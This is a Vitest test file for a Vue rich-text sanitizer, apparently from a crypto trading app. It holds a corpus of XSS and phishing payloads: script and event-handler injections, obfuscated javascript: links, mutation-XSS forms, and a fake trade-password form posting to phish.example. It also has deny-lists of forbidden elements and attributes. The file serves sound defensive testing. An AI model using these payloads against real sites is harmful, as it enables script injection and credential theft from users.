// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest'
import { flushPromises, mount } from '@vue/test-utils'
import RichText from './RichText.vue'
import { safeHref, sanitizeHtml } from './sanitize'
import { RUN as TEXT_RUN } from './textRuns'

// Known XSS and phishing forms. Every one that could run sets the page flag `__xss`.
const RUN = 'window.top.__xss=1'
/**
 * Pairs of a label and a piece of markup. The label names the test case, and one later test finds
 * its row by the label text, so renaming 'form asking for the trade password' breaks that test.
 * The rows are used raw, sanitized one by one, and joined into one long body.
 */
const HOSTILE: Array<[string, string]> = [
  ['script element', `<script>${RUN}</script><p>正文</p>`],
  ['script with src', `<script src="https://evil.example/x.js"></script>`],
  ['img onerror', `<img src="x" onerror="${RUN}">`],
  ['svg onload', `<svg onload="${RUN}"></svg>`],
  ['script inside svg', `<svg><script>${RUN}</script></svg>`],
  ['svg animate onbegin', `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`],
  ['svg link with xlink:href', `<svg><a xlink:href="javascript:${RUN}"><text x="0" y="20">点我</text></a></svg>`],
  ['mathml href', `<math href="javascript:${RUN}">点我</math>`],
  ['mathml mglyph style mutation', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`],
  ['noscript title mutation', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`],
  ['body onload', `<body onload="${RUN}">正文</body>`],
  ['details ontoggle', `<details open ontoggle="${RUN}"><summary>更多</summary>内容</details>`],
  ['div onmouseover', `<div onmouseover="${RUN}" onclick="${RUN}">悬停</div>`],
  ['video source onerror', `<video><source onerror="${RUN}"></video>`],
  ['marquee onstart', `<marquee onstart="${RUN}">滚动</marquee>`],
  ['javascript: link', `<a href="javascript:${RUN}">点我领取</a>`],
  ['mixed-case javascript: link', `<a href="JaVaScRiPt:${RUN}">点我</a>`],
  ['javascript: link with a tab inside', `<a href="jav&#x09;ascript:${RUN}">点我</a>`],
  ['javascript: link in entities', `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">点我</a>`],
  ['javascript: link after blanks', `<a href="  javascript:${RUN}">点我</a>`],
  ['data: link', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>`],
  ['vbscript: link', `<a href="vbscript:msgbox(1)">点我</a>`],
  ['plain http link', `<a href="http://phish.example/login">官方客服</a>`],
  ['tel: link carrying more than a number', `<a href="tel:10086;javascript:${RUN}">拨打</a>`],
  ['image map area', `<img src="https://cdn.example/a.png" usemap="#m"><map name="m"><area href="javascript:${RUN}" shape="rect" coords="0,0,99,99"></map>`],
  ['javascript: picture', `<img src="javascript:${RUN}">`],
  ['iframe javascript:', `<iframe src="javascript:${RUN}"></iframe>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>${RUN}</script>"></iframe>`],
  ['object data', `<object data="javascript:${RUN}"></object>`],
  ['embed', `<embed src="javascript:${RUN}">`],
  ['frameset', `<frameset onload="${RUN}"><frame src="https://evil.example"></frameset>`],
  ['template with script', `<template><script>${RUN}</script></template>`],
  ['form asking for the trade password', `<form action="https://phish.example/steal" method="post"><label>交易密码</label><input type="password" name="trade" placeholder="请输入交易密码"><button type="submit">确定</button></form>`],
  ['input autofocus onfocus', `<input autofocus onfocus="${RUN}">`],
  ['button formaction', `<button form="x" formaction="javascript:${RUN}">提交</button>`],
  ['textarea and select', `<textarea name="seed">助记词</textarea><select name="coin"><option>ZUN</option></select>`],
  ['popover lifted by a button', `<button popovertarget="p">领取奖励</button><div popover id="p">恭喜中奖，请输入密码</div>`],
  ['command invoker', `<div command="show-modal" commandfor="d">领取</div><dialog id="d">请输入交易密码</dialog>`],
  ['open dialog', `<dialog open>账户异常，请重新登录</dialog>`],
  ['interest invoker', `<a href="https://ok.example" interestfor="p">链接</a><div popover="hint" id="p">提示</div>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://phish.example">`],
  ['base href', `<base href="https://phish.example/">`],
  ['style element restyling the page', `<style>body{display:none}.top-bar{background:red}</style><p>正文</p>`],
  ['stylesheet link', `<link rel="stylesheet" href="https://evil.example/x.css">`],
  ['full-screen positioned overlay', `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">账户异常，请<a href="http://phish.example">重新登录</a></div>`],
  ['ids and names clobbering globals', `<img src="https://cdn.example/a.png" id="gameScoreListener" name="cookie"><a id="app" href="https://ok.example">x</a>`],
  ['contenteditable phishing box', `<div contenteditable="true" tabindex="0">在此输入交易密码</div>`],
  ['comment hiding markup', `<p>正文</p><!--><img src=x onerror="${RUN}">-->`],
  ['declarative shadow root', `<div><template shadowrootmode="open"><img src=x onerror="${RUN}"></template></div>`],
]

/**
 * A selector list that must match nothing in sanitized output. It covers elements that ask for
 * input or restyle the page as well as those that run code.
 */
const FORBIDDEN_ELEMENTS =
  'script, noscript, style, link, meta, base, form, input, button, textarea, select, option, label, fieldset, iframe, frame, frameset, object, embed, portal, dialog, template, svg, math, slot'
/**
 * Entries without a closing $ are prefixes: 'popover' also catches popovertarget and 'command'
 * catches commandfor. Those with $ must match the whole name.
 */
const FORBIDDEN_ATTR = /^(on|popover|command|interest|formaction$|form$|action$|srcdoc$|autofocus$|contenteditable$|tabindex$|xlink:)/i

/** The sanitized HTML as the box would hold it. */
function render(html: string): HTMLElement {
  // Parsing the output again lets the checks see the tree the DOM builds from it, which can differ
  // from what the string suggests. The box is never attached to the page.
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

interface ScriptedDom {
  window: Window & { __xss?: number; Event: typeof Event; eval: (code: string) => unknown }
}
type JsdomClass = new (html: string, opts: { runScripts: 'dangerously' }) => ScriptedDom

/** A page that does run scripts and handlers, with every element poked by the usual events. */
async function runs(html: string): Promise<boolean> {
  // Typing the module name as a plain string keeps TypeScript from resolving the module, so the
  // small hand-written types above are used instead.
  const { JSDOM } = (await import('jsdom' as string)) as { JSDOM: JsdomClass }
  // Every call builds a new page, so a flag set by one payload cannot show up in the result of
  // another.
  const dom = new JSDOM(`<!doctype html><body><div id="box">${html}</div></body>`, { runScripts: 'dangerously' })
  const w = dom.window
  // These events do not bubble by default, so each element has to receive them itself. The box is
  // included along with its contents.
  for (const el of Array.from(w.document.querySelectorAll('#box, #box *'))) {
    for (const type of ['click', 'mouseover', 'focus', 'error', 'load', 'toggle', 'begin', 'start', 'input']) {
      el.dispatchEvent(new w.Event(type))
    }
  }
  for (const a of Array.from(w.document.querySelectorAll<HTMLAnchorElement>('#box a[href], #box area[href]'))) {
    // jsdom does not follow links; a javascript: target is what a tap would run
    const href = a.getAttribute('href') ?? ''
    // The scheme is cut off and the rest is evaluated as code inside the test page, where it can
    // set the flag.
    if (/^\s*javascript:/i.test(href)) w.eval(href.replace(/^\s*javascript:/i, ''))
  }
  return w.__xss === 1
}

describe('sanitizer against hostile markup', () => {
  // This guards the tests that follow: if runs() could never report true, every later 'false'
  // would mean nothing. Not all rows can set the flag, since some only show a form, a dialog or a
  // restyled page, so a minimum of 10 is asked for rather than all.
  it('has a corpus of at least 30 payloads, and the check sees raw payloads run', async () => {
    expect(HOSTILE.length).toBeGreaterThanOrEqual(30)
    // The harness is live: unsanitized, many of them do run.
    const raw = await Promise.all(HOSTILE.map(([, html]) => runs(html)))
    expect(raw.filter(Boolean).length).toBeGreaterThanOrEqual(10)
  })

  // Two kinds of proof for each payload: the parsed output holds no forbidden element, attribute
  // or link, and the same output then sets no flag in a page that does run scripts.
  it.each(HOSTILE)('%s: nothing runs, asks for input, restyles or leaves the box', async (_label, html) => {
    const out = sanitizeHtml(html)
    const box = render(html)
    expect(box.querySelectorAll(FORBIDDEN_ELEMENTS)).toHaveLength(0)
    for (const el of Array.from(box.querySelectorAll('*'))) {
      for (const attr of Array.from(el.attributes)) expect(attr.name).not.toMatch(FORBIDDEN_ATTR)
      // An element's id can become visible as a property of window, where this app keeps callbacks
      // such as gameScoreListener. Any id or name that stays must therefore carry the prefix.
      for (const name of ['id', 'name']) {
        const v = el.getAttribute(name)
        if (v !== null) expect(v.startsWith('user-content-')).toBe(true)
      }
    }
    for (const a of Array.from(box.querySelectorAll('a[href], area[href]'))) expect(safeHref(a.getAttribute('href')!)).toBe(true)
    for (const el of Array.from(box.querySelectorAll('[src]'))) expect(el.getAttribute('src')).not.toMatch(/^\s*(javascript|vbscript|data:text)/i)
    // The string itself is searched too, so these schemes may not remain even in an attribute that
    // the checks above do not look at.
    expect(out).not.toMatch(/javascript:|vbscript:/i)
    await expect(runs(out)).resolves.toBe(false)
  })
})

describe('sanitizer keeps the article', () => {
  it('keeps text, pictures, plain markup, inline looks, https and tel links', () => {
    const box = render(
      '<h2 style="text-align:center;color:#c00">标题</h2><p>正文<b>加粗</b><br><img src="https://cdn.example/a.png" alt="图" width="300"></p>' +
        '<table><tr><td>ZUN</td><td>6.90</td></tr></table><ul><li>一</li></ul>' +
        '<a href="https://zun.example/about">关于</a> <a href="tel:+8610086">客服</a> <a href="http://x.example">旧站</a>',
    )
    expect(box.querySelector('h2')!.getAttribute('style')).toBe('text-align:center;color:#c00')
    expect(box.querySelector('img')!.getAttribute('src')).toBe('https://cdn.example/a.png')
    expect(box.querySelectorAll('td')).toHaveLength(2)
    const links = Array.from(box.querySelectorAll('a')).map((a) => [a.textContent, a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')])
    // Links that stay are given a new-tab target and the rel value, tel links included. The plain
    // http link keeps its words but loses href, and gets neither of the other two.
    expect(links).toEqual([
      ['关于', 'https://zun.example/about', '_blank', 'noopener noreferrer'],
      ['客服', 'tel:+8610086', '_blank', 'noopener noreferrer'],
      ['旧站', null, null, null],
    ])
    // textContent joins the cells and list items without separators, and the line break and
    // picture add nothing, hence 'ZUN6.90一' in one run.
    expect(box.textContent).toBe('标题正文加粗ZUN6.90一关于 客服 旧站')
  })

  // Removing an element does not always remove its words: the form's label and button texts stay,
  // while the input's placeholder goes with its attribute. Script content is dropped whole,
  // leaving '前后'.
  it('keeps the words around what it removes', () => {
    expect(render(HOSTILE.find(([l]) => l === 'form asking for the trade password')![1]).textContent).toBe('交易密码确定')
    expect(render('<p>前<script>x()</script>后</p>').innerHTML).toBe('<p>前后</p>')
  })

  // Anything but text gives an empty result, the number 42 included. In the last row '<' is
  // followed by a blank, so it starts no tag and comes back escaped.
  it.each([
    ['nothing', undefined, ''],
    ['null', null, ''],
    ['a number', 42, ''],
    ['a record', { html: '<p>x</p>' }, ''],
    ['empty text', '', ''],
    ['plain text', '只是一段文字 a < b & c', '只是一段文字 a &lt; b &amp; c'],
  ])('takes %s', (_label, input, out) => {
    expect(sanitizeHtml(input)).toBe(out)
  })

  // Blanks around an https address are tolerated, but one inside a tel number is not. Targets
  // without a scheme of their own are refused as well, among them '//a.example' and the app's
  // route '#/Login'.
  it.each([
    ['https://a.example/x', true],
    [' https://a.example/x ', true],
    ['https://', false],
    ['http://a.example', false],
    ['tel:10086', true],
    ['tel:+86 10086', false],
    ['tel:10086?x=1', false],
    ['//a.example', false],
    ['/Login', false],
    ['#/Login', false],
  ])('link target %j may stay: %s', (href, yes) => {
    expect(safeHref(href)).toBe(yes)
  })

})

describe('a long body, whole', () => {
  it('sanitizes it in one pass: the whole corpus in a long body stays inert', async () => {
    const html = HOSTILE.map(([, h]) => `<p>段落</p><div>${h}</div>`).join('').repeat(20)
    expect(html.length).toBeGreaterThan(64 * 1024)
    const el = render(html)
    expect(el.querySelectorAll(FORBIDDEN_ELEMENTS)).toHaveLength(0)
    for (const node of Array.from(el.querySelectorAll('*')))
      for (const attr of Array.from(node.attributes)) expect(attr.name).not.toMatch(FORBIDDEN_ATTR)
    await expect(runs(el.innerHTML)).resolves.toBe(false)
  })

  const rows = (n: number, row: (i: number) => string) => Array.from({ length: n }, (_, i) => row(i + 1)).join('')
  const wellFormed = (t: string) => !/[\uD800-\uDBFF](?![\uDC00-\uDFFF])|(?<![\uD800-\uDBFF])[\uDC00-\uDFFF]/.test(t)
  const LONG: Array<[string, string, (box: Element) => void]> = [
    [
      'an <ol> of 900 items keeps its numbering',
      `<h2>条款</h2><ol start="3">${rows(900, (i) => `<li>第${i}条：用户应妥善保管交易密码，平台不会以任何理由索要。</li>`)}</ol><p>完</p>`,
      (box) => {
        const ols = box.querySelectorAll('ol')
        expect(ols).toHaveLength(1)
        expect(ols[0]!.getAttribute('start')).toBe('3')
        expect(ols[0]!.children).toHaveLength(900)
        expect(ols[0]!.children[567]!.textContent).toBe('第568条：用户应妥善保管交易密码，平台不会以任何理由索要。')
      },
    ],
    [
      'a table of 1600 rows stays one table',
      `<table><thead><tr><th>序号</th><th>币种</th><th>价格</th></tr></thead><tbody>${rows(1600, (i) => `<tr><td>${i}</td><td>ZUN</td><td>6.${i % 100}</td></tr>`)}</tbody></table>`,
      (box) => {
        expect(box.querySelectorAll('table')).toHaveLength(1)
        expect(box.querySelectorAll('thead')).toHaveLength(1)
        expect(box.querySelectorAll('tbody > tr')).toHaveLength(1600)
      },
    ],
    [
      'a long text with emoji is cut inside none',
      'a' + '😀👍🏽'.repeat(12_000) + '全文完',
      (box) => {
        expect(box.textContent).toBe('a' + '😀👍🏽'.repeat(12_000) + '全文完')
        const walker = document.createTreeWalker(box, NodeFilter.SHOW_TEXT)
        for (let n = walker.nextNode(); n; n = walker.nextNode()) expect(wellFormed((n as Text).data)).toBe(true)
        expect(box.textContent).not.toContain('\uFFFD')
      },
    ],
    [
      'one wrapper of many paragraphs stays one, with its look',
      `<h1>题</h1><div class="wrap" style="color:red" onclick="x()">${rows(3000, (i) => `<p>第${i}行</p>`)}</div><p>完</p>`,
      (box) => {
        const wraps = box.querySelectorAll('div.wrap')
        expect(wraps).toHaveLength(1)
        expect(wraps[0]!.getAttribute('style')).toBe('color:red')
        expect(wraps[0]!.hasAttribute('onclick')).toBe(false)
        expect(wraps[0]!.children).toHaveLength(3000)
      },
    ],
  ]

  it.each(LONG)('%s', async (_label, html, check) => {
    vi.useFakeTimers()
    try {
      expect(html.length).toBeGreaterThan(32 * 1024)
      const w = mount(RichText, { props: { html } })
      await vi.runAllTimersAsync()
      const box = w.find('.rich-text-body').element
      // the one pass over the whole body is what the box holds: nothing cut, copied or dropped
      expect(box.innerHTML).toBe(sanitizeHtml(html))
      check(box)
      w.unmount()
    } finally {
      vi.useRealTimers()
    }
  })

  it.each([
    ['named', '<img src="https://cdn.example/a.png" usemap="#m" width="99" height="99"><map name="m"><area href="https://zun.example/a" shape="rect" coords="0,0,49,99"><area href="javascript:x()" shape="rect" coords="50,0,99,99"></map>'],
    ['already prefixed', '<img src="https://cdn.example/a.png" usemap="#user-content-m"><map name="user-content-m"><area href="tel:10086" shape="default"></map>'],
  ])('an image map keeps working when its name is prefixed (%s)', (_label, html) => {
    const box = render(html)
    const img = box.querySelector('img')!
    const map = box.querySelector('map')!
    expect(map.getAttribute('name')).toMatch(/^user-content-/)
    expect(img.getAttribute('usemap')).toBe('#' + map.getAttribute('name'))
    for (const a of Array.from(box.querySelectorAll('area[href]'))) expect(safeHref(a.getAttribute('href')!)).toBe(true)
  })
})

describe('rich-text box', () => {
  it('shows the sanitized HTML inside a box that confines it', () => {
    const w = mount(RichText, { props: { html: '<p onclick="x()">文</p><style>*{}</style>' } })
    expect(w.find('.rich-text-body').element.innerHTML).toBe('<p>文</p>')
    expect(w.find('.rich-text-body').classes()).not.toContain('long')
    w.unmount()
  })

  it('shows a long body after the rest of the screen is drawn, all of it, its long texts held in runs', async () => {
    vi.useFakeTimers()
    try {
      const line = 'ZUN 生态周报，区块高度稳步增长，社区节点持续扩容。\n'
      const html = line.repeat(Math.ceil(200_000 / line.length)) + '全文完'
      const w = mount(RichText, { props: { html } })
      await flushPromises()
      expect(w.find('.rich-text-body').text()).toBe('')
      await vi.runAllTimersAsync()
      const box = w.find('.rich-text-body')
      expect(box.classes()).toContain('long')
      expect(box.element.textContent).toBe(html)
      expect(box.element.childNodes.length).toBeGreaterThan(50)
      expect(Array.from(box.element.childNodes).every((n) => n.nodeType === 3 && (n as Text).data.length <= TEXT_RUN)).toBe(true)
      w.unmount()
    } finally {
      vi.useRealTimers()
    }
  })

  it('drops a body still being prepared when another one comes', async () => {
    vi.useFakeTimers()
    try {
      const w = mount(RichText, { props: { html: 'a '.repeat(100_000) } })
      await w.setProps({ html: '<p>新</p>' })
      await vi.runAllTimersAsync()
      expect(w.find('.rich-text').text()).toBe('新')
      w.unmount()
    } finally {
      vi.useRealTimers()
    }
  })
})
